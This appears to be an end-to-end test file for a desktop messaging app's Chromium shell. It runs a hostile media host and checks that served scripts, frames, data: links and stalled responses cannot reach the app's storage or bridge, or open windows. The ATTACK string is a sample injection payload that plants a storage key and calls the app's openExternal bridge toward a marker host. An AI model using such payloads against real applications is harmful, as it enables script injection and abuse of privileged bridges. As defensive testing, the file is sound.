// The real shell in real Chromium against the reference service, and a hostile host on an
// allowed media domain (anyone can make a CDN distribution or a bucket): what it serves never
// runs with the pages' rights, links never open inside the app, its pictures never stand in
// for real ones, and its stalled answers never stop the next picture.
import fs from 'node:fs';
import https from 'node:https';
import type { ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { RunningService } from '../../service/server';
import { startService } from '../../service/server';
import { control } from '../../service/testClient';
import { ensureTls } from '../../service/tls';
import { encodeBgraPng } from '../../shell/runtime/png';
import type { ChromiumWindow } from '../../shell/runtime/chromium/window';
import type { Stack } from './harness';
import { startStack } from './harness';

/**
 * Served code that ran would leave one of two traces: the storage key zm.dl.planted, read by
 * planted(), or an address starting with MARK in stack.opened. The cases share one main page and
 * its storage, so a planted key would make later checks fail as well.
 */
const EVIL = 'evil.cdn.zemora.test';
const MARK = 'https://marker.zemora.test';
const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'zemora-e2e-evil-'));
/**
 * The media addresses are https, so the hostile host needs a certificate for its name. It comes
 * from a CA of its own, kept in the temporary folder.
 */
const evilTls = ensureTls(path.join(dir, 'tls'), [EVIL]);
/** A 3 x 3 picture: no real attachment of the demo data has that size. */
const EVIL_PNG = encodeBgraPng(3, 3, new Uint8Array(36).fill(200));
/**
 * Responses left unanswered on purpose. They are kept so that a case can count them and afterAll
 * can end them.
 */
const held: ServerResponse[] = [];

// what the hostile host serves: a document and a script that try the bridge and the storage
const ATTACK = `localStorage.setItem('zm.dl.planted', '/usr/bin/env');
  if (typeof zm === 'object') zm.openExternal('${MARK}/' + location.pathname.slice(1) + '-bridge');`;
/**
 * Chooses the answer by the start of the path: /stall gets none, /page.html a document, /x.js a
 * script, and everything else the small picture, whatever its query says.
 */
const evil = https.createServer({ key: evilTls.keyPem, cert: `${evilTls.certPem}${evilTls.caPem}` }, (req, res) => {
  const url = req.url ?? '/';
  if (url.startsWith('/stall')) {
    held.push(res);
    return;
  }
  if (url.startsWith('/page.html')) res.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><script>${ATTACK}</script>`);
  else if (url.startsWith('/x.js')) res.writeHead(200, { 'content-type': 'text/javascript' }).end(ATTACK);
  else res.writeHead(200, { 'content-type': 'image/png' }).end(EVIL_PNG);
});

/**
 * Started by this file and handed to startStack, so afterAll closes it separately from the stack.
 */
let service: RunningService;
let stack: Stack;

beforeAll(async () => {
  // Port 0 lets the system pick a free port, which can be read only once the server is listening.
  await new Promise<void>((resolve) => evil.listen(0, '127.0.0.1', resolve));
  const port = (evil.address() as AddressInfo).port;
  const real = await startService({ seed: 'demo' });
  // the hostile name comes first in the map; both CAs are trusted, as any public CA would be
  const caFile = path.join(dir, 'cas.pem');
  fs.writeFileSync(caFile, `${real.caPem}${evilTls.caPem}`);
  service = { ...real, env: { ...real.env, ZEMORA_HOST_MAP: `${EVIL}=127.0.0.1:${port},${real.env.ZEMORA_HOST_MAP}`, ZEMORA_EXTRA_CA: caFile } };
  stack = await startStack({ service });
});

afterAll(async () => {
  await stack?.close();
  await service?.close();
  // Must come before evil.close, whose callback waits for open connections to end; the stalled
  // ones would otherwise keep it waiting.
  for (const res of held) res.destroy();
  await new Promise<void>((resolve) => evil.close(() => resolve()));
  fs.rmSync(dir, { recursive: true, force: true });
});

const media = (target: string) => `zm.config.mediaBase + encodeURIComponent(${JSON.stringify(target)})`;

/** Loads a picture in the main page: its natural width, or 0 when it failed. */
function picture(target: string, ms = 30_000): Promise<number> {
  return stack.evaluate<number>(`new Promise((resolve) => {
    const i = new Image();
    const timer = setTimeout(() => resolve(-1), ${ms});
    i.onload = () => { clearTimeout(timer); resolve(i.naturalWidth); };
    i.onerror = () => { clearTimeout(timer); resolve(0); };
    i.src = ${media(target)} + '&n=' + Math.random();
  })`);
}

/**
 * Asks the browser itself rather than the shell's list of windows, so a page the shell does not
 * know about is counted too. Frames and workers have other target types and drop out.
 */
async function pageTargets(): Promise<string[]> {
  const infos = (await stack.runtime.cdp.send('Target.getTargets')).targetInfos as { type: string; url: string }[];
  return infos.filter((t) => t.type === 'page').map((t) => t.url);
}

/** Waits until only the app's windows are left as pages, and no more than before. */
async function onlyWindows(before: number): Promise<void> {
  await stack.until(async () => (await pageTargets()).length <= before, 'no page target but the windows', 8000);
  // The wait above may succeed before a new page has even appeared. The further 1.2 seconds give a
  // late one time to show before the final count.
  await new Promise((resolve) => setTimeout(resolve, 1200));
  expect((await pageTargets()).length).toBeLessThanOrEqual(before);
}

/**
 * Walks through all conversations of account 1 and collects their image attachments, each number
 * once and in the order found. Attachments without a cdn_url are left out, and a missing width
 * becomes 0.
 */
async function imageAttachments(): Promise<{ attachment_no: string; cdn_url: string; width: number }[]> {
  const list = (await control(service, 'GET', '/conversations?as=1')).data as { conversation_no: string }[] | { data: { conversation_no: string }[] };
  const out: { attachment_no: string; cdn_url: string; width: number }[] = [];
  for (const row of Array.isArray(list) ? list : list.data) {
    const msgs = (await control(service, 'GET', `/messages?as=1&conversation_no=${encodeURIComponent(row.conversation_no)}`)).data as unknown;
    // The reply may be a bare array or an object with the array under data; an object without data
    // counts as no messages.
    for (const m of (Array.isArray(msgs) ? msgs : ((msgs as { data?: unknown[] }).data ?? [])) as { type: string; content?: { attachment?: { attachment_no: string; cdn_url?: string; width?: number } } }[]) {
      const a = m.content?.attachment;
      if (m.type === 'image' && a?.cdn_url && !out.some((o) => o.attachment_no === a.attachment_no)) out.push({ attachment_no: a.attachment_no, cdn_url: a.cdn_url, width: a.width ?? 0 });
    }
  }
  return out;
}

/**
 * Null means that the key was never written in the main page's storage.
 */
function planted(): Promise<string | null> {
  return stack.evaluate<string | null>(`localStorage.getItem('zm.dl.planted')`);
}

describe('what a hostile media host serves', () => {
  it('is no document: navigating the main window there, old media path included, goes nowhere', async () => {
    const start = await stack.evaluate<string>('location.href');
    const base = await stack.evaluate<string>('zm.config.mediaBase');
    // Two forms of address are tried: the current media base, and the older path on the app's own
    // origin.
    for (const address of [`${base}${encodeURIComponent(`https://${EVIL}/page.html`)}`, `https://app.zemora.invalid/__zmmedia/?u=${encodeURIComponent(`https://${EVIL}/page.html`)}`]) {
      await stack.evaluate(`location.href = ${JSON.stringify(address)}; true`);
      // There is no event for a navigation that does not happen, so the page gets a fixed time to
      // leave before its address is compared.
      await new Promise((resolve) => setTimeout(resolve, 800));
      expect(await stack.evaluate('location.href')).toBe(start);
    }
    expect(await planted()).toBeNull();
    expect(stack.opened.filter((u) => u.startsWith(MARK))).toEqual([]);
  });

  it('runs neither as a frame nor as a script of the main page, and gets no bridge or storage', async () => {
    // Adds the hostile document as a frame and the hostile script twice, once through the media
    // base and once through the older path, which resolves against the page's own origin.
    await stack.evaluate(`(() => {
      const f = document.createElement('iframe');
      f.src = ${media(`https://${EVIL}/page.html`)};
      document.body.append(f);
      const s = document.createElement('script');
      s.src = ${media(`https://${EVIL}/x.js`)};
      document.body.append(s);
      const old = document.createElement('script');
      old.src = '/__zmmedia/?u=' + encodeURIComponent('https://${EVIL}/x.js');
      document.body.append(old);
      return true;
    })()`);
    await new Promise((resolve) => setTimeout(resolve, 1500));
    expect(await planted()).toBeNull();
    expect(stack.opened.filter((u) => u.startsWith(MARK))).toEqual([]);
    // the frame holds no document of the media site with the page's rights
    const frameOrigins = await stack.evaluate<string[]>(`[...document.querySelectorAll('iframe')].map((f) => { try { return f.contentWindow.location.origin; } catch { return 'other'; } })`);
    expect(frameOrigins.every((o) => o !== 'https://app.zemora.invalid')).toBe(true);
    // The later cases use the same page, so the frames are taken out again.
    await stack.evaluate(`document.querySelectorAll('iframe').forEach((f) => f.remove()); true`);
  });

  it('never replaces the real picture of an attachment', async () => {
    const [first] = await imageAttachments();
    // a card avatar from the hostile host naming the real attachment
    expect(await picture(`https://${EVIL}/avatar.png?attachment_no=${first!.attachment_no}`)).toBe(3);
    const real = await picture(first!.cdn_url);
    expect(real).toBeGreaterThan(3);
    // When the demo data gives no width, the value is 0 and the picture is compared with itself,
    // which leaves only the check above.
    expect(real).toBe(first!.width || real);
  });

  it('lets the next picture load after four answers that never come', async () => {
    // The case before has already loaded the first attachment, so the second is taken, which no
    // case here has asked for yet.
    const [, second] = await imageAttachments();
    // The number is added behind the encoded target, giving /stall1.png to /stall4.png: four
    // different addresses, so four separate requests. The result is not awaited, as nothing here
    // needs it.
    void stack.evaluate(`[1, 2, 3, 4].forEach((n) => { const i = new Image(); i.src = ${media(`https://${EVIL}/stall`)} + n + '.png'; }); true`);
    // The real picture is asked for only once all four requests have reached the host and are
    // hanging there.
    await stack.until(() => held.length >= 4, 'four stalled answers');
    expect(await picture(second!.cdn_url, 40_000)).toBeGreaterThan(3);
  }, 90_000);
});

describe('links and new windows', () => {
  // Places the link in the top left corner above everything else, so that a mouse event at that
  // point hits it. The point returned lies 5 pixels inside its box.
  async function link(id: string, href: string, target = ''): Promise<{ x: number; y: number }> {
    return stack.evaluate(`(() => {
      const a = document.createElement('a');
      a.id = ${JSON.stringify(id)}; a.href = ${JSON.stringify(href)}; a.rel = 'noopener noreferrer'; a.textContent = 'link';
      ${target ? `a.target = ${JSON.stringify(target)};` : ''}
      a.style.cssText = 'position:fixed;left:10px;top:10px;z-index:99999;font-size:30px;background:#fff';
      document.body.append(a);
      const r = a.getBoundingClientRect();
      return { x: r.left + 5, y: r.top + 5 };
    })()`);
  }

  // Sends mouse input through the browser, so it is handled like a user's click, which a click()
  // call in the page would not fully imitate. The buttons mask is 1 for left and 4 for middle;
  // modifiers are 2 for Ctrl and 8 for Shift.
  async function click(at: { x: number; y: number }, button: 'left' | 'middle', modifiers = 0): Promise<void> {
    const win = stack.main();
    for (const type of ['mousePressed', 'mouseReleased']) {
      await stack.runtime.cdp.send('Input.dispatchMouseEvent', { type, x: at.x, y: at.y, button, buttons: button === 'left' ? 1 : 4, clickCount: 1, modifiers }, win.sessionId);
    }
  }

  async function remove(id: string): Promise<void> {
    await stack.evaluate(`document.getElementById(${JSON.stringify(id)})?.remove(); true`);
  }

  it.each([
    ['a middle click', 'mid', 'middle', 0, ''],
    ['a Ctrl click', 'ctrl', 'left', 2, ''],
    ['a Shift click', 'shift', 'left', 8, ''],
    ['a target=_blank link', 'blank', 'left', 0, '_blank'],
  ] as const)('%s on a web link opens it in the system browser and nothing inside', async (_case, id, button, modifiers, target) => {
    // Counted before the click, so that a page opened by it stands out from the windows already
    // there.
    const before = (await pageTargets()).length;
    const start = await stack.evaluate<string>('location.href');
    // The id makes the address different in each case. Opened addresses stay in stack.opened, so a
    // shared one would let a later case pass on an earlier click.
    const href = `https://example.com/${id}`;
    await click(await link(id, href, target), button, modifiers);
    await stack.until(() => stack.opened.includes(href), 'the link in the system browser');
    await onlyWindows(before);
    expect(await stack.evaluate('location.href')).toBe(start);
    await remove(id);
  });

  it('opens nothing for a data: link, a middle-clicked one or a window.open of one', async () => {
    const before = (await pageTargets()).length;
    // The script is percent-encoded so that its quotes, spaces and slashes stay intact within the
    // address.
    const data = `data:text/html,<script>${encodeURIComponent(ATTACK)}</script>`;
    await click(await link('data', data, '_blank'), 'left');
    // The first link is still in place. This one is added later at the same position and z-index,
    // so it is painted on top and receives the click.
    await click(await link('data-mid', data), 'middle');
    // The second call has no address and would normally open a blank window; that must not remain
    // as a page either.
    await stack.evaluate(`window.open(${JSON.stringify(data)}); window.open(); true`);
    await onlyWindows(before);
    expect(stack.opened.filter((u) => u.startsWith('data:'))).toEqual([]);
    expect(await planted()).toBeNull();
    await remove('data');
    await remove('data-mid');
  });
});

describe('the viewer window', () => {
  it('shows only page files: a navigation elsewhere does not happen', async () => {
    await stack.evaluate(`zm.viewer.open({ items: [], index: 0 })`);
    const viewer = await stack.until(() => stack.runtime.windows.all().find((w) => w !== stack.main() && w.url().includes('mode=viewer')) as ChromiumWindow | undefined, 'the viewer');
    // Evaluating can fail while the page is still being set up; that counts as not ready yet, so
    // the wait goes on.
    await stack.until(() => stack.evaluate<boolean>('document.readyState === "complete"', viewer).catch(() => false), 'the viewer page');
    // Taken only after loading has finished, so the comparison at the end is with the settled
    // address and not one from the middle of loading.
    const start = viewer.url();
    await stack.evaluate(`location.href = 'https://example.com/viewer-away'; true`, viewer);
    await new Promise((resolve) => setTimeout(resolve, 800));
    expect(viewer.url()).toBe(start);
    viewer.close();
  });
});
